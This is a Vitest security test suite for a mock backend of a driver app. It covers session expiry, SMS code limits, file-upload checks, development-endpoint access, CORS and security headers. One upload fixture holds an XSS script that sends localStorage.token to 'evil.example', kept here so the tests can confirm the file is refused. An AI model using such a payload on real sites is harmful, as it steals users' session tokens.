// @vitest-environment node
import { mkdir, mkdtemp, rm, writeFile } from 'node:fs/promises'
import { tmpdir } from 'node:os'
import { join } from 'node:path'
import { afterAll, beforeEach, describe, expect, it } from 'vitest'
import { createStandIn } from './app'
import { HOST_POLICY_FILE } from './headers'
import { startStandIn } from './main'

const uploadDir = await mkdtemp(join(tmpdir(), 'stand-in-security-'))
// A still clock the tests move: the checks sit a millisecond either side of a limit.
let ahead = 0
let start = Date.now()
const standIn = createStandIn({ uploadDir, quiet: true, now: () => start + ahead, origin: 'http://localhost:8081' })
afterAll(() => rm(uploadDir, { recursive: true, force: true }))
beforeEach(() => {
  ahead = 0
  start = Date.now()
  standIn.reset()
})

const SECOND = 1000
const MINUTE = 60 * SECOND
const DAY = 24 * 60 * MINUTE
const MB = 1024 * 1024
const DRIVER = '13800138002'
const CODE = '123456'

type Reply = { success: boolean; code: number; message: string; result: string }

async function call(path: string, init: RequestInit & { token?: string; env?: unknown } = {}): Promise<Response> {
  const headers = new Headers(init.headers)
  if (init.token) headers.set('token', init.token)
  return standIn.app.fetch(new Request(`http://localhost:8081${path}`, { ...init, headers }), init.env)
}
const json = async (res: Response) => (await res.json()) as Reply
const post = (path: string, body: unknown = {}) =>
  call(path, { method: 'POST', headers: { 'Content-Type': 'application/json' }, body: JSON.stringify({ ...(body as object), terminal: 1, data: null }) }).then(json)

const askCode = (mobile = DRIVER) => post(`/dev-api/app/login/smsCode?mobile=${mobile}`)
const logIn = (captcha = CODE, mobile = DRIVER) => post('/dev-api/app/login/driver', { mobile, captcha, userType: 'fleet', fleetName: '' })
const userInfo = (token: string) => call('/dev-api/app/user/driver', { token }).then(json)

async function session(): Promise<string> {
  expect((await askCode()).success).toBe(true)
  const reply = await logIn()
  expect(reply.success).toBe(true)
  return reply.result
}

describe('sessions', () => {
  it('end after seven days without use, and each use keeps them for seven more', async () => {
    const token = await session()
    ahead += 6 * DAY
    expect((await userInfo(token)).success).toBe(true)
    ahead += 7 * DAY - 1
    expect((await userInfo(token)).success).toBe(true)
    ahead += 7 * DAY + 1
    expect(await userInfo(token)).toMatchObject({ success: false, code: 401 })
    ahead -= DAY
    expect((await userInfo(token)).code).toBe(401)
  })
})

describe('SMS codes', () => {
  it('are needed: no login without asking for one first', async () => {
    expect(await logIn()).toMatchObject({ success: false, message: '请先获取验证码' })
  })

  it('work once', async () => {
    await session()
    expect(await logIn()).toMatchObject({ success: false, message: '验证码已使用，请重新获取' })
  })

  it('expire after five minutes', async () => {
    await askCode()
    ahead += 5 * MINUTE + SECOND
    expect(await logIn()).toMatchObject({ success: false, message: '验证码已过期，请重新获取' })
  })

  it('are void after five wrong tries, even for the right code; a new one works', async () => {
    await askCode()
    for (let i = 1; i <= 4; i++) expect(await logIn('000000')).toMatchObject({ success: false, message: '验证码错误' })
    expect(await logIn('000000')).toMatchObject({ success: false, message: '验证码错误次数过多，请重新获取' })
    expect(await logIn(CODE)).toMatchObject({ success: false, message: '验证码错误次数过多，请重新获取' })
    ahead += MINUTE
    await askCode()
    expect((await logIn(CODE)).success).toBe(true)
  })

  it('go out once a minute per number; a reset lifts the wait', async () => {
    expect(await askCode()).toMatchObject({ success: true, message: '验证码已发送' })
    ahead += 15 * SECOND
    expect(await askCode()).toMatchObject({ success: false, message: '验证码已发送，请45秒后再获取' })
    expect((await askCode('13800138001')).success).toBe(true)
    ahead += 45 * SECOND
    expect((await askCode()).success).toBe(true)
    standIn.reset()
    expect((await askCode()).success).toBe(true)
  })
})

/** A ZIP archive of stored entries, enough to stand for an OFD invoice. */
function zip(entries: Record<string, string>): Uint8Array {
  const parts: Buffer[] = []
  const central: Buffer[] = []
  let offset = 0
  for (const [name, content] of Object.entries(entries)) {
    const n = Buffer.from(name)
    const data = Buffer.from(content)
    const local = Buffer.alloc(30)
    local.writeUInt32LE(0x04034b50, 0)
    local.writeUInt32LE(data.length, 18)
    local.writeUInt32LE(data.length, 22)
    local.writeUInt16LE(n.length, 26)
    const dir = Buffer.alloc(46)
    dir.writeUInt32LE(0x02014b50, 0)
    dir.writeUInt32LE(data.length, 20)
    dir.writeUInt32LE(data.length, 24)
    dir.writeUInt16LE(n.length, 28)
    dir.writeUInt32LE(offset, 42)
    parts.push(local, n, data)
    central.push(dir, n)
    offset += 30 + n.length + data.length
  }
  const size = central.reduce((s, b) => s + b.length, 0)
  const end = Buffer.alloc(22)
  end.writeUInt32LE(0x06054b50, 0)
  end.writeUInt16LE(central.length, 8)
  end.writeUInt16LE(central.length, 10)
  end.writeUInt32LE(size, 12)
  end.writeUInt32LE(offset, 16)
  return new Uint8Array(Buffer.concat([...parts, ...central, end]))
}

const bytes = (...v: Array<number | string>) =>
  new Uint8Array(v.flatMap((x) => (typeof x === 'string' ? [...Buffer.from(x)] : [x])))
const JPEG = bytes(0xff, 0xd8, 0xff, 0xe0, 0, 0x10, 'JFIF', 0)
const PNG = bytes(0x89, 'PNG', 0x0d, 0x0a, 0x1a, 0x0a, 0, 0, 0, 0x0d, 'IHDR')
const WEBP = bytes('RIFF', 0x24, 0, 0, 0, 'WEBPVP8 ')
const HEIC = bytes(0, 0, 0, 0x18, 'ftypheic', 0, 0, 0, 0, 'mif1heic')
const PDF = bytes('%PDF-1.7\n%\xe2\xe3\n')
const OFD = zip({ 'OFD.xml': '<ofd:OFD xmlns:ofd="http://www.ofdspec.org/2016"/>', 'Doc_0/Document.xml': '<x/>' })
const HTML = bytes('<!doctype html><script>fetch("//evil.example/?t="+localStorage.token)</script>')
const SVG = bytes('<svg xmlns="http://www.w3.org/2000/svg"><script>alert(localStorage.token)</script></svg>')
const NOT_ALLOWED = '只能上传JPG、PNG、WebP、HEIC格式的图片或PDF、OFD格式的文件'

async function upload(token: string, data: Uint8Array, name: string, type: string): Promise<Reply> {
  const form = new FormData()
  form.append('file', new File([data as Uint8Array<ArrayBuffer>], name, { type }))
  return json(await call('/dev-api/app/common/upload', { method: 'POST', body: form, token }))
}

describe('uploads', () => {
  it.each([
    ['an HTML page', HTML, 'evil.html', 'text/html'],
    ['an SVG with a script', SVG, 'photo.svg', 'image/svg+xml'],
    ['an HTML page named as a photo', HTML, 'IMG_0001.jpg', 'image/jpeg'],
    ['a GIF', bytes('GIF89a', 1, 0, 1, 0), 'a.gif', 'image/gif'],
    ['a ZIP named as an invoice', zip({ 'payload.html': '<script></script>' }), 'invoice.ofd', 'application/ofd'],
    ['an empty file', new Uint8Array(), 'a.png', 'image/png'],
  ])('refuses %s', async (_, data, name, type) => {
    expect(await upload(await session(), data, name, type)).toMatchObject({ success: false, message: NOT_ALLOWED })
  })

  it('refuses a file over 10 MB, and takes one of exactly 10 MB', async () => {
    const token = await session()
    const big = new Uint8Array(30 * MB)
    big.set(JPEG)
    expect(await upload(token, big, 'big.jpg', 'image/jpeg')).toMatchObject({ success: false, message: '文件大小不能超过10MB' })
    const over = new Uint8Array(10 * MB + 1)
    over.set(JPEG)
    expect(await upload(token, over, 'over.jpg', 'image/jpeg')).toMatchObject({ success: false, message: '文件大小不能超过10MB' })
    const limit = new Uint8Array(10 * MB)
    limit.set(JPEG)
    expect((await upload(token, limit, 'limit.jpg', 'image/jpeg')).success).toBe(true)
  })

  it.each([
    ['JPEG', JPEG, 'IMG_1.JPG', 'jpg', 'image/jpeg', null],
    ['PNG', PNG, 'photo.jpg', 'png', 'image/png', null],
    ['WebP', WEBP, 'x', 'webp', 'image/webp', null],
    ['HEIC', HEIC, 'IMG_2.HEIC', 'heic', 'image/heic', null],
    ['PDF', PDF, 'invoice.pdf', 'pdf', 'application/pdf', null],
    ['OFD', OFD, 'invoice.ofd', 'ofd', 'application/ofd', 'attachment'],
  ])('keeps a %s under a long random name, served as itself and unable to run script', async (_, data, name, ext, type, disposition) => {
    const reply = await upload(await session(), data, name, 'application/octet-stream')
    expect(reply).toMatchObject({ success: true, message: '上传成功' })
    expect(reply.result).toMatch(new RegExp(`^http://localhost:8081/files/uploads/[0-9a-f]{64}\\.${ext}$`))

    const back = await call(new URL(reply.result).pathname)
    expect(back.status).toBe(200)
    expect(back.headers.get('content-type')).toBe(type)
    expect(back.headers.get('x-content-type-options')).toBe('nosniff')
    expect(back.headers.get('content-security-policy')).toBe('sandbox')
    expect(back.headers.get('content-disposition')).toBe(disposition)
    expect(new Uint8Array(await back.arrayBuffer())).toEqual(data)
  })

  it('gives every file a name of its own and lists none of them', async () => {
    const token = await session()
    const names = new Set<string>()
    for (let i = 0; i < 5; i++) names.add((await upload(token, JPEG, 'same.jpg', 'image/jpeg')).result)
    expect(names.size).toBe(5)
    // A file that reached the folder by some other way is not served either.
    await writeFile(join(uploadDir, 'evil.html'), HTML)
    for (const path of ['/files/uploads/', '/files/uploads', '/files/', '/files/uploads/evil.html', `/files/uploads/${'0'.repeat(64)}.jpg`]) {
      expect((await call(path)).status, path).toBe(404)
    }
  })
})

describe('the development endpoints', () => {
  const fromAddress = (remoteAddress: string) => ({ incoming: { socket: { remoteAddress } } })
  const setLimit = (init: RequestInit & { env?: unknown } = {}) =>
    call('/__dev/config', { method: 'POST', body: JSON.stringify({ key: 'transport_issue_limit', value: '5' }), ...init, headers: { 'x-dev-key': standIn.devKey, ...init.headers } })
  // What a script of the app's own page sends: this machine, this origin, and no key.
  const samePage = { env: fromAddress('127.0.0.1'), headers: { Origin: 'http://localhost:8081', 'Sec-Fetch-Site': 'same-origin' } }

  it.each([
    ['another machine', { env: fromAddress('192.168.1.20') }],
    ['another machine over IPv6', { env: fromAddress('fe80::1') }],
    ['another name for this machine', { env: fromAddress('127.0.0.1'), headers: { Host: 'rebound.evil.example:8081' } }],
    ['a page of another site', { headers: { Origin: 'https://evil.example' } }],
    ['a page of another site, by its fetch metadata', { headers: { 'Sec-Fetch-Site': 'cross-site' } }],
  ])('refuse %s', async (_, init) => {
    expect(await setLimit(init).then(json)).toMatchObject({ success: false, code: 403, message: '开发接口只接受本机请求' })
    expect(standIn.state.config.transport_issue_limit).toBe('120')
  })

  it.each([
    ['this machine', { env: fromAddress('127.0.0.1') }],
    ['this machine over IPv6', { env: fromAddress('::1') }],
    ['this machine, mapped into IPv6', { env: fromAddress('::ffff:127.0.0.1') }],
    ['a tool in this process', {}],
  ])('answer %s', async (_, init) => {
    expect((await setLimit(init).then(json)).success).toBe(true)
    expect(standIn.state.config.transport_issue_limit).toBe('5')
  })

  it.each([
    ['without the key', {}],
    ['with a wrong key', { 'x-dev-key': 'guessed' }],
    ['with the key of another run', { 'x-dev-key': 'f'.repeat(standIn.devKey.length) }],
  ])('refuse a page of this origin %s: no setting read, nothing set', async (_, key) => {
    const headers = { ...samePage.headers, ...key }
    for (const [path, init] of [
      ['/__dev/settings', {}],
      ['/__dev/config', { method: 'POST', body: JSON.stringify({ key: 'transport_issue_limit', value: '5' }) }],
      ['/__dev/fault', { method: 'POST', body: JSON.stringify({ operation: 'userInfo', kind: 'code401' }) }],
      ['/__dev/push/stream', { method: 'POST' }],
    ] as const) {
      const reply = await call(path, { ...init, headers, env: samePage.env }).then(json)
      expect(reply, path).toMatchObject({ success: false, code: 403, message: expect.stringContaining('x-dev-key') })
      expect(JSON.stringify(reply)).not.toContain(CODE)
    }
    expect(standIn.state.config.transport_issue_limit).toBe('120')
    expect(standIn.state.faults.size).toBe(0)
  })

  it('let the development build read the push stream and the route page without the key', async () => {
    const stream = await call('/__dev/push/stream', samePage)
    expect(stream.headers.get('content-type')).toContain('text/event-stream')
    await stream.body?.cancel()
    const page = await call('/__dev/route-page?params=%7B%7D', samePage)
    expect(page.status).toBe(200)
    expect(await page.text()).not.toContain(CODE)
    const tile = await call('/__dev/tiles/9/428/208.svg', samePage)
    expect([tile.status, tile.headers.get('content-type')]).toEqual([200, 'image/svg+xml'])
    expect(await tile.text()).toMatch(/^<svg /)
  })

  it.each(['/__dev/tiles/9/428/x.svg', '/__dev/tiles/9/428/208.svg.png', '/__dev/tiles/9/-1/208.svg'])('answer no tile for %s', async (path) => {
    expect((await call(path, samePage)).status).toBe(404)
  })
})

describe('cross-origin requests', () => {
  it.each(['/dev-api/app/ad', '/dev-api/app/user/driver', '/__dev/settings', '/files/assets/banner-cold-chain.svg'])('get no CORS grant at %s', async (path) => {
    const origin = { Origin: 'https://evil.example' }
    const preflight = await call(path, { method: 'OPTIONS', headers: { ...origin, 'Access-Control-Request-Method': 'POST', 'Access-Control-Request-Headers': 'token' } })
    const plain = await call(path, { headers: origin })
    for (const res of [preflight, plain]) {
      expect(res.headers.get('access-control-allow-origin')).toBeNull()
      expect(res.headers.get('access-control-allow-headers')).toBeNull()
    }
  })
})

describe('every answer of the stand-in', () => {
  it('carries the safety headers, and the app its strict policy', async () => {
    const distDir = await mkdtemp(join(tmpdir(), 'stand-in-dist-'))
    await writeFile(join(distDir, 'index.html'), '<!doctype html><title>t</title>')
    const running = await startStandIn({ port: 0, quiet: true, uploadDir, distDir })
    try {
      const paths = ['/', '/index.html', '/no-such-page', '/dev-api/app/ad', '/dev-api/no-such-operation', '/__dev/settings', '/files/assets/banner-cold-chain.svg', '/files/uploads/x']
      for (const path of paths) {
        const res = await fetch(running.url + path)
        expect(res.headers.get('x-content-type-options'), path).toBe('nosniff')
        expect(res.headers.get('referrer-policy'), path).toBe('no-referrer')
        expect(res.headers.get('x-frame-options'), path).toBe('DENY')
        expect(res.headers.get('content-security-policy'), path).toBeTruthy()
      }
      const policy = (await fetch(running.url + '/')).headers.get('content-security-policy') ?? ''
      const directives = Object.fromEntries(policy.split(';').map((d) => d.trim().split(/\s+/)).map(([name, ...values]) => [name, values]))
      expect(directives).toMatchObject({
        'default-src': ["'self'"],
        'script-src': ["'self'"],
        'object-src': ["'none'"],
        'base-uri': ["'self'"],
        'frame-ancestors': ["'none'"],
        'connect-src': ["'self'"],
      })
      expect(directives['img-src']).toEqual(expect.arrayContaining(["'self'", 'data:']))
    } finally {
      await running.close()
      await rm(distDir, { recursive: true, force: true })
    }
  })

  it("lets the app's pictures come from the tile host its build names, and from no other", async () => {
    const distDir = await mkdtemp(join(tmpdir(), 'stand-in-dist-'))
    await writeFile(join(distDir, 'index.html'), '<!doctype html><title>t</title>')
    await mkdir(join(distDir, '.vite'))
    await writeFile(join(distDir, HOST_POLICY_FILE), JSON.stringify({ 'img-src': ['https://tiles.example', "https: 'unsafe-inline'", 'http://plain.example'] }))
    const running = await startStandIn({ port: 0, quiet: true, uploadDir, distDir })
    try {
      const policy = (await fetch(running.url + '/')).headers.get('content-security-policy') ?? ''
      const img = policy.split(';').map((d) => d.trim().split(/\s+/)).find(([name]) => name === 'img-src')
      expect(img).toEqual(['img-src', "'self'", 'data:', 'blob:', 'https://tiles.example'])
    } finally {
      await running.close()
      await rm(distDir, { recursive: true, force: true })
    }
  })
})
